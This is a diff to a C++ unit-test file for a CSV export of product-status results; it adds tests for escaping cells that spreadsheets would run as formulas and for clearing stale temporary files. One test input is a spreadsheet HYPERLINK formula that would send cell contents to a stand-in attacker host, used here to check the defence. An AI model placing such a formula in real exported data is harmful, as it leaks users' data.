@@ -2,8 +2,10 @@
 // The CSV export, byte for byte.
 #include <gtest/gtest.h>
 
+#include <chrono>
 #include <cstdlib>
 #include <ctime>
+#include <filesystem>
 #include <string>
 #include <utility>
 #include <vector>
@@ -51,6 +53,29 @@ TEST(ResultsCsvTest, TheFileIsUtf8WithBomCrLfAndQuotedFields) {
               "\xEF\xBB\xBF宝贝名,宝贝状态,宝贝ID,宝贝连接,搜索位置,上次状态,检测时间\r\n");
 }
 
+// A title a spreadsheet would run as a formula is written so that it shows as text.
+TEST(ResultsCsvTest, CellsThatReadAsFormulasAreWrittenAsText) {
+    const struct {
+        const char* name;
+        const char* cell;
+    } cases[] = {
+        {"=HYPERLINK(\"http://evil.test/?x=\"&A1,\"点我\")",
+         "\"'=HYPERLINK(\"\"http://evil.test/?x=\"\"&A1,\"\"点我\"\")\""},
+        {"+1+cmd", "'+1+cmd"},
+        {"-2+3", "'-2+3"},
+        {"@SUM(A1)", "'@SUM(A1)"},
+        {"\t=1", "'\t=1"},
+        {"\r=1", "\"'\r=1\""},
+        {"a=1", "a=1"},  // only the first character counts
+        {"'quoted", "'quoted"},
+    };
+    for (const auto& c : cases) {
+        const std::string csv = ResultsCsv({Row(c.name, "状态正常", "7", "", "", "")});
+        const std::string line = csv.substr(csv.find("\r\n") + 2);
+        EXPECT_EQ(line.substr(0, line.find(",状态正常,")), c.cell) << c.name;
+    }
+}
+
 TEST(ResultsCsvTest, WritingReplacesTheFileWholeOrSaysWhyNot) {
     test::TempDir dir;
     const std::string path = dir.path() + "results.csv";
@@ -59,6 +84,17 @@ TEST(ResultsCsvTest, WritingReplacesTheFileWholeOrSaysWhyNot) {
     std::string error;
     ASSERT_TRUE(WriteResultsCsv(path, rows, error)) << error;
     EXPECT_EQ(test::ReadFile(path), ResultsCsv(rows));
+
+    // What a killed export left beside the file goes; a fresh one (an export under way) stays.
+    const std::string stale = path + ".tmp-AbC123";
+    const std::string fresh = path + ".tmp-XyZ789";
+    ASSERT_TRUE(test::WriteFile(stale, "half"));
+    ASSERT_TRUE(test::WriteFile(fresh, "half"));
+    std::filesystem::last_write_time(
+        stale, std::filesystem::file_time_type::clock::now() - std::chrono::hours(1));
+    ASSERT_TRUE(WriteResultsCsv(path, rows, error)) << error;
+    EXPECT_FALSE(std::filesystem::exists(stale));
+    EXPECT_TRUE(std::filesystem::exists(fresh));
 
     const std::string bad = dir.path() + "no/such/folder/results.csv";
     EXPECT_FALSE(WriteResultsCsv(bad, rows, error));
